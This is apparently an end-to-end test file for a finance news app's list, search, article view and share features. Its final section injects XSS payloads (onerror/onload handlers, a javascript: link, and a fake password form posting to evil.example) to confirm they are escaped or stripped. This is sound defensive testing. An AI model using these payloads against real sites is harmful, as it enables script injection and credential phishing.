import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { answered, held, nothingMoreWithin, opened, reach, store, toasts, toastShown, typeInto, useSuite, watchOutside } from './browser';
import { dashboardReply, news } from '../testkit/market-data';
import { article, articleReply, newsReply, newsRow, PAYLOAD } from '../testkit/news-data';

const suite = useSuite();
/**
 * Put in the store before the page starts; stc_userID comes back as the userID field that the
 * request checks below expect.
 */
const CUSTOMER = { stc_userID: '12', stc_userName: 'Asha' };
/**
 * Framework7 marks the page on show with page-current. Without this prefix a locator could also
 * match a page that stays in the DOM behind it.
 */
const current = '.view-main > .page-current';

/** Whether anything of a payload ran: its window flag or an alert. */
const ran = (page: Page): Promise<unknown> => page.evaluate(() => {
  // The flag is looked at first and the alert counter second. Because of ??, a flag of 0 or false
  // would still count as a run; undefined means that neither sign was found.
  const w = window as unknown as { __ran?: unknown; alerts: number };
  return w.__ran ?? (w.alerts > 0 ? 'alert' : undefined);
});
const screenName = (page: Page) => page.locator(current).getAttribute('data-name');
/**
 * The overlay is judged by a class on body, so a test can poll it without knowing how the overlay
 * is drawn.
 */
const busy = (page: Page) => page.evaluate(() => document.body.classList.contains('busy'));

/** Opens news on this reply; with `until`, the reply is held back until the test lets it go. */
async function openNews(reply: unknown, opts: { until?: Promise<void> } = {}): Promise<Page> {
  suite.fake.on('getNews', { body: reply, until: opts.until });
  return suite.start({ store: CUSTOMER, at: 'news', prepare: watchOutside, held: opts.until ? 1 : 0 });
}

/** Opens an article as a customer does: a tap on the first row of the news list. */
async function openArticle(over: Record<string, string | number | null> = {}): Promise<Page> {
  const page = await openNews(newsReply([newsRow(0)]));
  suite.fake.on('getNewsDetail', { body: articleReply(over) });
  await page.locator(`${current} .news-item`).first().click();
  await reach(page, 'news-article');
  await answered(page, 200);
  return page;
}

describe('the news list', () => {
  // 60 letters, a space and 9 digits make exactly 70 characters, the longest title shown whole.
  // One more character in t71 tips it over: it is shown as its first 70 characters, which equal
  // t70, plus five dots.
  const t70 = `${'N'.repeat(60)} 123456789`;
  const t71 = `${t70}!`;

  it('sends getNews under the busy overlay and draws the rows in reply order: cut title, date, picture', async () => {
    const rows = [newsRow(0, { title: t70 }), newsRow(1, { title: t71, photo: 'a b.png' }), newsRow(2, { title: 'Bonds "rally" & the <b>rupee</b>' })];
    const reply = held();
    const page = await openNews(newsReply(rows), { until: reply.until });
    expect(suite.fake.sent('getNews').map((r) => r.fields)).toEqual([[['txthidden', 'getNews'], ['userID', '12']]]);
    expect(await busy(page)).toBe(true);
    reply.release();
    await expect.poll(() => busy(page)).toBe(false);
    const items = page.locator(`${current} .news-item`);
    expect(await items.locator('.news-item-title').allTextContents()).toEqual([t70, `${t70}.....`, 'Bonds "rally" & the <b>rupee</b>']);
    expect(await items.locator('.news-item-date').allTextContents()).toEqual(rows.map((r) => r.creation_date));
    expect(await items.locator('img').evaluateAll((imgs) => imgs.map((i) => [i.getAttribute('alt'), (i as HTMLImageElement).src, i.getAttribute('width')])))
      .toEqual([
        [t70, `${suite.fake.url}admin/newsimages/story0.png`, '80'],
        [t71, `${suite.fake.url}admin/newsimages/a%20b.png`, '80'],
        ['Bonds "rally" & the <b>rupee</b>', `${suite.fake.url}admin/newsimages/story2.png`, '80'],
      ]);
    expect(await page.locator(`${current} .news-items b`).count()).toBe(0);
    expect(await page.locator(`${current} .news-message`).isVisible()).toBe(false);
  });

  it('binds the filter before the reply, matches title and date as typed, says "NO SEARCH RESULTS" and clears', async () => {
    const rows = [newsRow(0), newsRow(1), newsRow(2, { title: 'Auto stocks gain', creation_date: '2026-11-30 10:00' }), newsRow(3, { title: `${'x'.repeat(70)} manufacturers` })];
    const reply = held();
    const page = await openNews(newsReply(rows), { until: reply.until });
    expect(await page.locator(`${current} form.news-filter`).evaluate((f) => 'f7Searchbar' in f)).toBe(true);
    reply.release();
    await expect.poll(() => busy(page)).toBe(false);
    const field = `${current} .news-filter input[type="search"]`;
    expect(await page.locator(field).getAttribute('placeholder')).toBe('Search');
    const shown = () => page.locator(`${current} .news-item:visible .news-item-title`).allTextContents();
    const notFound = page.locator(`${current} .searchbar-not-found`);
    expect(await notFound.isVisible()).toBe(false);

    await typeInto(page, field, 'RUPEE');
    expect(await shown()).toEqual([rows[1].title]);
    await typeInto(page, field, '2026-11-30');
    expect(await shown()).toEqual([rows[2].title]);
    // the filter reads the title as shown: words cut off do not match
    await typeInto(page, field, 'manufacturers');
    expect(await shown()).toEqual([]);
    await typeInto(page, field, 'no such words');
    expect(await shown()).toEqual([]);
    expect(await notFound.textContent()).toBe('NO SEARCH RESULTS');
    expect(await notFound.isVisible()).toBe(true);

    await page.locator(`${current} .news-filter .input-clear-button`).click();
    expect(await page.locator(field).inputValue()).toBe('');
    expect(await shown()).toHaveLength(4);
    expect(await notFound.isVisible()).toBe(false);
    expect(await screenName(page)).toBe('news');
  });

  // The result word is compared exactly, so "success" in lower case is refused although the reply
  // carries a row. An accepted reply without entries, whether as empty text or as empty lists,
  // leaves the message blank; a refused one says "No Data Found."
  it.each([
    ['"Success" with data as empty text', { value: 'Success', data: '' }, ''],
    ['"Success" with an empty id list', { value: 'Success', data: { id: [], title: [], creation_date: [], photo: [] } }, ''],
    ['another word', newsReply([newsRow(0)], 'Failed'), 'No Data Found.'],
    ['"success" in lower case', newsReply([newsRow(0)], 'success'), 'No Data Found.'],
  ])('a reply of %s shows no rows and the message %j', async (_, reply, message) => {
    const page = await openNews(reply);
    expect(await page.locator(`${current} .news-item`).count()).toBe(0);
    expect((await page.locator(`${current} .news-message`).textContent()) ?? '').toBe(message);
    // An empty list must not look like a search that found nothing, so the filter's own message
    // stays hidden.
    expect(await page.locator(`${current} .searchbar-not-found`).isVisible()).toBe(false);
    expect(await toasts(page)).toEqual([]);
  });

  it('a transport failure shows the toast and leaves the list empty without a message', async () => {
    suite.fake.on('getNews', { drop: true });
    const page = await suite.start({ store: CUSTOMER, at: 'news' });
    await toastShown(page, 'Please check your internet connection.');
    expect(await toasts(page)).toEqual(['Please check your internet connection.']);
    expect(await page.locator(`${current} .news-item`).count()).toBe(0);
    expect(await page.locator(`${current} .news-message`).textContent()).toBe('');
  });
});

describe('a news item without a picture', () => {
  it.each([
    ['the news list', 'news', '.news-item'],
    ['the news tab of home', 'home', '.news-row'],
  ])('in %s requests nothing and shows a neutral box as wide as a picture', async (_, at, row) => {
    suite.fake.on('getNews', { body: newsReply([newsRow(0, { photo: '' }), newsRow(1, { photo: 'wide.svg' })]) });
    suite.fake.on('getDashboard', { body: dashboardReply([], [news(0, { photo: '' }), news(1, { photo: 'wide.svg' })]) });
    const pictures: string[] = [];
    const page = await suite.start({
      store: CUSTOMER,
      at,
      prepare: (p) => p.on('request', (r) => void (r.url().includes('/admin/newsimages/') && pictures.push(new URL(r.url()).pathname))),
    });
    if (at === 'home') await page.locator(`${current} .home-tabbar .tab-link`, { hasText: 'News' }).click();
    await answered(page, 500);
    const rows = page.locator(`${current} ${row}`);
    expect(await rows.first().locator('img').count()).toBe(0);
    const box = await rows.first().locator('.item-media > *').boundingBox();
    const picture = await rows.nth(1).locator('.item-media img').boundingBox();
    expect(box?.width).toBe(picture?.width);
    expect(box?.height).toBeGreaterThan(40);
    await expect.poll(() => pictures).toEqual(['/admin/newsimages/wide.svg']);
  });
});

describe('opening an article', () => {
  it('a tapped row sends getNewsDetail with its id and an empty flg, stores the reply and opens news-article in place', async () => {
    // Two rows, with the tap on the second, so that the id 201 in the request has to come from the
    // tapped row and not simply from the first.
    const page = await openNews(newsReply([newsRow(0), newsRow(1)]));
    const reply = articleReply();
    suite.fake.on('getNewsDetail', { body: reply });
    // Counts the entries of the main view's router. An article added on top of the list would make
    // this before + 1; an equal count means that it took the place of the current entry.
    const history = () => page.evaluate(() => window.quorlin!.app().views.main.router.history.length);
    const before = await history();
    await page.locator(`${current} .news-item`).nth(1).click();
    await reach(page, 'news-article');
    expect(suite.fake.sent('getNewsDetail').map((r) => r.fields)).toEqual([[['txthidden', 'getNewsDetail'], ['id', '201'], ['flg', ''], ['userID', '12']]]);
    // The entire reply is stored as JSON, not just the article. If nothing was stored, parsing the
    // empty text throws and the test fails.
    expect(JSON.parse((await store(page, 'stc_newsDetail')) ?? '')).toEqual(reply);
    expect(await history()).toBe(before);
  });

  it('from the news tab of home it sends an empty flg as well', async () => {
    suite.fake.on('getDashboard', { body: dashboardReply([], [news(0)]) });
    suite.fake.on('getNewsDetail', { body: articleReply() });
    const page = await suite.start({ store: CUSTOMER });
    await page.locator(`${current} .home-tabbar .tab-link`, { hasText: 'News' }).click();
    await page.locator(`${current} .news-row`).first().click();
    await reach(page, 'news-article');
    // Form fields travel as text, hence String around the id of the fixture.
    expect(suite.fake.sent('getNewsDetail')[0].fields).toEqual([['txthidden', 'getNewsDetail'], ['id', String(news(0).id)], ['flg', ''], ['userID', '12']]);
  });

  it.each([
    ['another word', { body: { value: 'Failed', data: article() } }, []],
    ['a transport failure', { status: 500, body: articleReply() }, ['Please check your internet connection.']],
  ])('after %s the customer stays on news and nothing is stored', async (_, script, shownToasts) => {
    const page = await openNews(newsReply([newsRow(0)]));
    suite.fake.on('getNewsDetail', script);
    await page.locator(`${current} .news-item`).first().click();
    await answered(page, 500);
    expect(await screenName(page)).toBe('news');
    expect(await store(page, 'stc_newsDetail')).toBeNull();
    expect(await toasts(page)).toEqual(shownToasts);
  });
});

describe('the article', () => {
  it('shows the picture header, the title and the date as text, the body as markup and "Read More"', async () => {
    const page = await openArticle();
    const a = article();
    expect(await page.locator(`${current} .article-picture`).evaluate((i) => [(i as HTMLImageElement).src, (i as HTMLImageElement).hidden]))
      .toEqual([`${suite.fake.url}admin/newsimages/story0.png`, false]);
    const header = (await page.locator(`${current} .article-header`).boundingBox())!;
    const picture = (await page.locator(`${current} .article-picture`).boundingBox())!;
    expect([picture.width, picture.height]).toEqual([header.width, header.height]);
    // 844 / 2 - 1 is 421, so the header must take at least half of 844 pixels, with one pixel
    // allowed for rounding.
    expect(header.height).toBeGreaterThanOrEqual(844 / 2 - 1);
    expect(await page.locator(`${current} .article-title`).textContent()).toBe(a.title);
    expect(await page.locator(`${current} .article-date`).textContent()).toBe(a.creation_date);
    // A b element with this text exists only if the body was inserted as markup, in contrast to
    // the title and the date above.
    expect(await page.locator(`${current} .article-body b`).textContent()).toBe('private lenders');
    expect(await page.locator(`${current} .article-body p`).count()).toBe(2);
    // The link opens outside the app in a new window without an opener, and the article stays on
    // screen behind it.
    await page.locator(`${current} .article-read-more`).click();
    expect(await opened(page)).toEqual([[a.link!, '_blank', 'noopener']]);
    expect(await screenName(page)).toBe('news-article');
  });

  it('shares the title unchanged, quotes and apostrophes included, with the message and the store link', async () => {
    // Both kinds of quote are in the title, so a title pasted into an attribute or a quoted string
    // would come out cut short.
    const title = `Analysts say "buy the dip" as lenders' shares slide`;
    const page = await openArticle({ title });
    // No share function is put into the browser in this test; the app's own sheet opens, and its
    // text can be read from the DOM.
    await page.getByRole('button', { name: 'Share' }).click();
    const sheet = page.getByRole('dialog', { name: 'Share' });
    expect(await sheet.locator('.share-subject').textContent()).toBe(title);
    expect(await sheet.locator('.share-text').textContent()).toBe('To read more please download app. https://play.google.com/store/apps/details?id=com.quorlin.tips');
  });

  it.each([
    ['a picture the browser can share goes with it', 'small.png', [['small.png', 'image/png']]],
    ['a picture of a kind the browser cannot share stays behind', 'wide.svg', []],
    ['without a picture nothing goes along', '', []],
  ])('on a browser that shares files: %s', async (_, photo, files) => {
    suite.fake.on('getNews', { body: newsReply([newsRow(0)]) });
    suite.fake.on('getNewsDetail', { body: articleReply({ photo }) });
    // a browser's sheet that takes files of the kinds phones share (no SVG), as Chromium's does
    const page = await suite.start({
      store: CUSTOMER,
      at: 'news',
      // An init script runs before the page's own scripts, so the app finds these two functions
      // from its first look at navigator.
      prepare: (p) => p.addInitScript(() => {
        const w = window as unknown as { shared: Array<{ title?: string; files: string[][] }> };
        w.shared = [];
        // With no files, every returns true, so a share of plain text is accepted. An SVG has the
        // type image/svg+xml, which the pattern refuses, and so wide.svg has to stay behind.
        const shareable = (d?: ShareData) => (d?.files ?? []).every((f) => /^image\/(png|jpeg|gif|webp)$/.test(f.type));
        Object.defineProperty(navigator, 'canShare', { value: shareable, configurable: true });
        Object.defineProperty(navigator, 'share', {
          // File objects do not survive the trip from the page to the test, so their name, type
          // and size are written down as strings.
          value: async (d: ShareData) => void w.shared.push({ title: d.title, files: (d.files ?? []).map((f) => [f.name, f.type, String(f.size)]) }),
          configurable: true,
        });
      }),
    });
    await page.locator(`${current} .news-item`).first().click();
    await reach(page, 'news-article');
    await page.getByRole('button', { name: 'Share' }).click();
    const shared = () => page.evaluate(() => (window as unknown as { shared: Array<{ title?: string; files: string[][] }> }).shared);
    // The share does not have to happen within the tap itself, as a picture may have to be fetched
    // first; polling waits for the one record.
    await expect.poll(shared).toHaveLength(1);
    const [sent] = await shared();
    expect(sent.title).toBe(article().title);
    expect(sent.files.map(([name, type]) => [name, type])).toEqual(files);
    // The size is checked apart from name and type: any value above 0 will do, which proves that
    // the file has content.
    for (const f of sent.files) expect(Number(f[2])).toBeGreaterThan(0);
    expect(await page.locator('.share-sheet').count()).toBe(0);
  });

  it.each([
    ['an empty photo', { photo: '' }],
    ['a null photo', { photo: null }],
  ])('with %s has a grey header and no picture', async (_, over) => {
    const page = await openArticle(over);
    expect(await page.locator(`${current} .article-picture`).isVisible()).toBe(false);
    // Computed colours are reported in rgb form, whatever notation the style sheet uses.
    expect(await page.locator(`${current} .article-header`).evaluate((h) => getComputedStyle(h).backgroundColor)).toBe('rgb(158, 158, 158)');
    expect(await page.locator(`${current} .article-title`).isVisible()).toBe(true);
  });

  it.each([
    ['description', '', '.article-body'],
    ['description', null, '.article-body'],
    ['link', '', '.article-more'],
    ['link', null, '.article-more'],
  ])('with %s %j hides %s', async (member, value, hidden) => {
    const page = await openArticle({ [member]: value });
    expect(await page.locator(`${current} ${hidden}`).isVisible()).toBe(false);
    // The other block must remain visible, which shows that a missing member hides its own block
    // and not the whole lower part of the article.
    const other = hidden === '.article-body' ? '.article-more' : '.article-body';
    expect(await page.locator(`${current} ${other}`).isVisible()).toBe(true);
    // A null description must leave the body truly empty and not print the word null into it.
    if (hidden === '.article-body') expect(await page.locator(`${current} .article-body`).innerHTML()).toBe('');
  });
});

describe('service text that looks like code', () => {
  it('in a title and a date shows as those characters and runs nothing', async () => {
    const page = await openNews(newsReply([newsRow(0, { title: PAYLOAD, creation_date: '<img src=x onerror=alert(1)>' })]));
    expect(await page.locator(`${current} .news-item-title`).textContent()).toBe(`${PAYLOAD.slice(0, 70)}.....`);
    suite.fake.on('getNewsDetail', { body: articleReply({ title: PAYLOAD, creation_date: '<svg onload=alert(1)>' }) });
    await page.locator(`${current} .news-item`).first().click();
    await reach(page, 'news-article');
    await answered(page, 500);
    expect(await page.locator(`${current} .article-title`).textContent()).toBe(PAYLOAD);
    expect(await page.locator(`${current} .article-date`).textContent()).toBe('<svg onload=alert(1)>');
    expect(await page.locator(`${current} .news-article img:not(.article-picture), ${current} script, ${current} iframe`).count()).toBe(0);
    expect(await ran(page)).toBeUndefined();
  });

  it('in the body keeps the markup and drops scripts, handlers, javascript: links and the toolkit hooks', async () => {
    const description = `<p id="app" class="panel-open" data-panel="left" style="color: rgb(1, 2, 3)">Kept <i>text</i></p>${PAYLOAD}`
      + '<form action="https://evil.example/"><input name="password"><button>Log in</button></form><style>.page { display: none }</style>'
      + '<a href="https://example.com/a" id="out">outside</a> <a href="tel:9000000000">call</a> <a href="/login/">inside</a> <a href="data:text/html,x">data</a>';
    const page = await openArticle({ description });
    await answered(page, 500);
    expect(await ran(page)).toBeUndefined();
    const body = page.locator(`${current} .article-body`);
    expect(await body.locator('p i').textContent()).toBe('text');
    const kept = await body.locator('p').first().evaluate((p) => [p.id, p.className, p.getAttribute('data-panel'), (p as HTMLElement).style.color]);
    expect(kept).toEqual(['user-content-app', '', null, 'rgb(1, 2, 3)']);
    expect(await body.locator('script, iframe, form, input, button, style, svg').count()).toBe(0);
    expect(await body.evaluate((b) => [...b.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => a.name)).filter((n) => n.startsWith('on')))).toEqual([]);
    expect(await body.locator('a', { hasText: 'tap' }).getAttribute('href')).toBeNull();
    expect(await page.locator('#app').evaluate((e) => e.parentElement === document.body)).toBe(true);
    expect(await page.locator(`${current}`).isVisible()).toBe(true);

    for (const text of ['tap', 'inside', 'data', 'outside', 'call']) await body.locator('a', { hasText: text }).click();
    await answered(page, 200);
    await expect.poll(() => opened(page)).toEqual([['https://example.com/a', '_blank', 'noopener'], ['tel:9000000000', '_blank', 'noopener']]);
    expect(await screenName(page)).toBe('news-article');
    expect(await page.evaluate(() => location.pathname)).toBe('/');
    expect(await ran(page)).toBeUndefined();
    expect(await page.locator('.panel-left.panel-in').count()).toBe(0);
  });

  it('in "Read More" opens only an http or https address', async () => {
    const page = await openArticle({ link: 'javascript:window.__ran=1' });
    expect(await page.locator(`${current} .article-read-more`).getAttribute('href')).toBe('#');
    await page.locator(`${current} .article-read-more`).click();
    await nothingMoreWithin(page, 200);
    expect(await opened(page)).toEqual([]);
    expect(await ran(page)).toBeUndefined();
    expect(await screenName(page)).toBe('news-article');
  });
});
